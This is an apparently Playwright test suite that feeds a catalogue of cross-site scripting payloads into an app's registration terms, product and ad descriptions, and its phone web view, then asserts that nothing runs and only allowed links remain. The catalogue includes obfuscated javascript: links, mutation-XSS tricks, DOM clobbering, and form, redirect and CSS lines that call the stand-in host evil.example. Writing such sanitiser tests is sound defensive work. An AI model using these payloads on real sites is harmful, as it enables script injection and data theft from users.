import { demoCredentials } from '../server/demo';
import { openFirstSubCategory, tiles } from './catalogueSteps';
import { chooseLanguage, closePopup, expect, origin, registerByEmail, shown, signIn, test, type Page } from './fixtures';
import { buildHtmlDocument } from '../app/components/HtmlViewMarkup';
import { dropRewrites, expectUnharmed, openGuarded, poisonAnswers, stampDocument, watchPage, type Guard } from './hostileSteps';

const { member } = demoCredentials;

test.afterEach(({ page }) => dropRewrites(page));

const pwn = (id: string) => `alert('${id}')`;
const base64 = (text: string) => Buffer.from(text).toString('base64');

/**
 * Each vector runs `alert(id)` or sets `__pwned` if it gets through. Together in one text, so one
 * screen shows them all; the mutation forms come last, since they may swallow what follows them.
 */
const VECTORS: [string, string][] = [
  ['script', `<script>${pwn('script')}</script>`],
  ['script src', `<script src="data:text/javascript,${pwn('script-src')}"></script>`],
  ['event attribute', `<img src="/images/x" onerror="${pwn('img-onerror')}"><p onmouseover="${pwn('onmouseover')}">hover me</p>`],
  ['svg onload', `<svg onload="${pwn('svg-onload')}"><circle r="1"></circle></svg>`],
  ['svg script', `<svg><script>${pwn('svg-script')}</script></svg>`],
  ['autofocus', `<input autofocus onfocus="${pwn('onfocus')}"><details open ontoggle="${pwn('ontoggle')}">details</details>`],
  ['media', `<video><source onerror="${pwn('video-source')}"></video><audio src="/images/x" onerror="${pwn('audio')}"></audio>`],
  ['javascript link', `<a href="javascript:${pwn('js-link')}" onclick="${pwn('onclick')}">link-js</a>`],
  ['entity link', `<a href="&#106;&#97;vascript:${pwn('js-entity')}">link-entity</a>`],
  ['entity link, no semicolons', `<a href="&#0000106&#0000097vascript:${pwn('js-entity-long')}">link-entity-long</a>`],
  ['hex entity and tab', `<a href="jav&#x09;ascript:${pwn('js-hex-tab')}">link-hex-tab</a>`],
  ['named tab and colon', `<a href="java&Tab;script&colon;${pwn('js-named')}">link-named</a>`],
  ['raw tab and newline', `<a href="java\tscr\nipt:${pwn('js-raw-tab')}">link-raw-tab</a>`],
  ['leading control and case', `<a href=" \u0001JaVaScRiPt:${pwn('js-case')}">link-case</a>`],
  ['vbscript link', `<a href="vbscript:msgbox(1)">link-vbscript</a>`],
  ['data link', `<a href="data:text/html;base64,${base64(`<script>${pwn('data-link')}</script>`)}">link-data</a>`],
  ['data link with entities', `<a href="&#100;ata:text/html,&lt;script&gt;${pwn('data-entity')}&lt;/script&gt;">link-data-entity</a>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${pwn('srcdoc')}</script>"></iframe>`],
  ['iframe javascript', `<iframe src="javascript:parent.${pwn('iframe-js')}"></iframe>`],
  ['object and embed', `<object data="javascript:${pwn('object')}"></object><embed src="data:text/html,<script>${pwn('embed')}</script>">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://evil.example/meta">`],
  ['base href', `<base href="https://evil.example/"><a href="/datasheet">link-relative</a>`],
  ['form action', `<form action="https://evil.example/form"><input name="q" value="1"><button>form-send</button></form>`],
  ['formaction', `<button formaction="javascript:${pwn('formaction')}">form-action</button>`],
  ['css expression', `<p style="width: expression(${pwn('expression')})">css-expression</p>`],
  ['css url', `<p style="background-image: url('https://evil.example/track.png')">css-url</p>`],
  ['css escape', `<p style="background-image: u\\72l('https://evil.example/escaped.png')">css-escape</p>`],
  ['css image-set', `<p style="background-image: image-set('https://evil.example/set.png' 1x)">css-image-set</p>`],
  ['css escape in a style sheet', `<style>p { background-image: u\\72l("https://evil.example/sheet.png") }</style>`],
  ['css import', `<style>@import url("https://evil.example/theme.css"); p { color: red }</style>`],
  ['link stylesheet', `<link rel="stylesheet" href="https://evil.example/link.css">`],
  ['clobbering', `<a id="__pwned" name="__pwned">clobber-id</a><img name="__pwned" src="/images/x.png"><form name="__pwned"></form>`],
  ['an allowed link', `<a href="https://seller.example/ok">link-allowed</a>`],
  ['noscript', `<noscript><p title="</noscript><img src=/images/x onerror=${pwn('mx-noscript')}>"></p></noscript>`],
  ['noscript and style', `<noscript><style></noscript><img src=/images/x onerror=${pwn('mx-noscript-style')}></style></noscript>`],
  ['title', `<title><img src=/images/x onerror=${pwn('mx-title')}></title>`],
  ['textarea', `<textarea><img src=/images/x onerror=${pwn('mx-textarea')}></textarea>`],
  ['xmp', `<xmp><img src=/images/x onerror=${pwn('mx-xmp')}></xmp>`],
  ['template', `<template><img src=/images/x onerror=${pwn('mx-template')}></template>`],
  ['svg and style', `<svg></p><style><a id="</style><img src=/images/1 onerror=${pwn('mx-svg-p-style')}>"></svg>`],
  ['svg style', `<svg><style><img src=/images/x onerror=${pwn('mx-svg-style')}></style></svg>`],
  ['foreign object', `<svg><foreignObject><img src=/images/x onerror=${pwn('mx-foreign')}></foreignObject></svg>`],
  ['math annotation', `<math><annotation-xml encoding="text/html"><img src=/images/x onerror=${pwn('mx-annotation')}></annotation-xml></math>`],
  ['select and template', `<select><template><style><!--</style><a rel="--></template></select><img src=/images/x onerror=${pwn('mx-select')}>"></a></style></template></select>`],
  ['form nesting', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${pwn('mx-form')}></style></mglyph></form></mtext></math></form>`],
  ['mglyph comment', `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=/images/1&Tab;onerror=${pwn('mx-comment')}&gt;"></style></mglyph></table></mtext></math>`],
  ['mglyph', `<math><mtext><table><mglyph><style><img src=/images/x onerror=${pwn('mx-mglyph')}></style></mglyph></table></mtext></math>`],
];

const HOSTILE_HTML = `<p>html-start</p>${VECTORS.map(([name, html]) => `<div>${name}: ${html}</div>`).join('')}<p>html-end</p>`;

/** Of the vectors' links, these two may leave the app: the relative one under the service origin. */
const allowedLinks = () => [`${origin()}/datasheet`, 'https://seller.example/ok'];

/**
 * Taps, hovers and focuses everything the text left behind that a member could touch: every link
 * and the words of the removed controls.
 */
async function touchEverything(page: Page, view: ReturnType<Page['getByTestId']>) {
  await expect(view).toContainText('html-start');
  await view.getByText('hover me').hover();
  for (const link of await view.locator('a').all()) await link.click();
  for (const words of ['form-send', 'form-action', 'details']) await view.getByText(words).first().click();
  await page.keyboard.press('Tab');
}

interface HtmlRow {
  field: string;
  path: string;
  poison: (answer: Record<string, unknown>) => unknown;
  /** Reaches the screen from the home page (or, before sign-in, from the sign-in page). */
  reach: (page: Page) => Promise<ReturnType<Page['getByTestId']>>;
  signedIn: boolean;
  next: (page: Page) => Promise<void>;
}

const ROWS: HtmlRow[] = [
  {
    field: 'the terms of the registration',
    path: '/Register/getCondition',
    poison: (terms) => ({ ...terms, condition_en: HOSTILE_HTML }),
    signedIn: false,
    reach: async (page) => {
      await registerByEmail(page, 'Napat Srisuk', `hostile.${Date.now()}@example.com`);
      return shown(page, 'condition-html');
    },
    // The registration goes on: the terms are accepted and the new member lands on the home page.
    next: async (page) => {
      await shown(page, 'condition-send').click();
      await expect(shown(page, 'header-logo')).toBeVisible();
    },
  },
  {
    field: 'a product description',
    path: '/Product/serviceById',
    poison: (product) => {
      const detail = product.detail as Record<string, Record<string, unknown>>;
      return { ...product, detail: { ...detail, en: { ...detail.en, detail_description: HOSTILE_HTML } } };
    },
    signedIn: true,
    reach: async (page) => {
      await openFirstSubCategory(page);
      const [top] = await tiles(page);
      await shown(page, `product-tile-${top.id}`).click();
      await shown(page, 'product-detail-see-more').click();
      return shown(page, 'product-detail-description');
    },
    // The header stays put while the page scrolls, so a tap on it is never taken for a scroll.
    next: async (page) => {
      await shown(page, 'header-back').click();
      await expect(shown(page, 'product-grid')).toBeVisible();
    },
  },
  {
    field: 'an advertising package description',
    path: '/Banner/AdsService',
    poison: (list) =>
      Array.isArray(list) ? list.map((entry: Record<string, unknown>) => ({ ...entry, ads_detail_en: HOSTILE_HTML })) : list,
    signedIn: true,
    reach: async (page) => {
      await shown(page, 'home-ads-0').click();
      await shown(page, 'banner-ads').locator('[data-testid^="banner-ads-"]').first().click();
      return shown(page, 'package-detail-0');
    },
    // The enquiry about the package still goes, and its answer leads home.
    next: async (page) => {
      await shown(page, 'package-send').click();
      await expect(page.getByTestId('popup-dialog-description')).toHaveText('Successful');
      await closePopup(page);
      await expect(shown(page, 'home-page')).toBeVisible();
    },
  },
];

// The page policy reports the handlers and base address of the hostile markup it blocks.
test.use({ policyReports: true });

for (const row of ROWS) {
  test(`hostile HTML in ${row.field} runs nothing, loads nothing from outside and hands on only allowed links`, async ({ page }) => {
    await poisonAnswers(page, row.path, (answer) => row.poison((answer ?? {}) as Record<string, unknown>));
    const guard: Guard = await openGuarded(page);
    await chooseLanguage(page, 'en');
    if (row.signedIn) await signIn(page, member.email, member.password);
    const view = await row.reach(page);
    await touchEverything(page, view);
    // The whole text was drawn: every vector reached the screen, none cut the rest off.
    const drawn = await view.innerText();
    expect(VECTORS.map(([name]) => name).filter((name) => !drawn.includes(`${name}:`))).toEqual([]);
    expect(drawn).toContain('html-end');
    await expectUnharmed(page, guard, { opened: allowedLinks(), next: () => row.next(page) });
  });
}

test('the same hostile HTML, as the phones hand it to their web view, runs nothing and links only to allowed places', async ({ page }) => {
  // The phones clean the text with a sanitiser of their own and give the web view a whole document
  // whose base is the service origin; Android's web view is this same engine.
  const address = `${origin()}/phone-html-view`;
  await page.route(address, (route) => route.fulfill({ contentType: 'text/html', body: buildHtmlDocument(HOSTILE_HTML, origin()) }));
  const guard = await watchPage(page);
  await page.goto(address);
  await stampDocument(page, guard);
  const body = page.locator('body');
  await expect(body).toContainText('html-start');
  await expect(body).toContainText('html-end');
  await body.getByText('hover me').hover();
  // A tap on a link goes to the web view's own check, not to this page; what matters is what is left to tap.
  const links = await page.locator('a[href]').evaluateAll((nodes) => nodes.map((node) => (node as HTMLAnchorElement).href));
  expect(links).toEqual(allowedLinks());
  await expectUnharmed(page, guard, {
    // A member moves through the text with the keyboard, which is what wakes focus handlers.
    next: async () => {
      for (let step = 0; step < 5; step++) await page.keyboard.press('Tab');
    },
  });
});
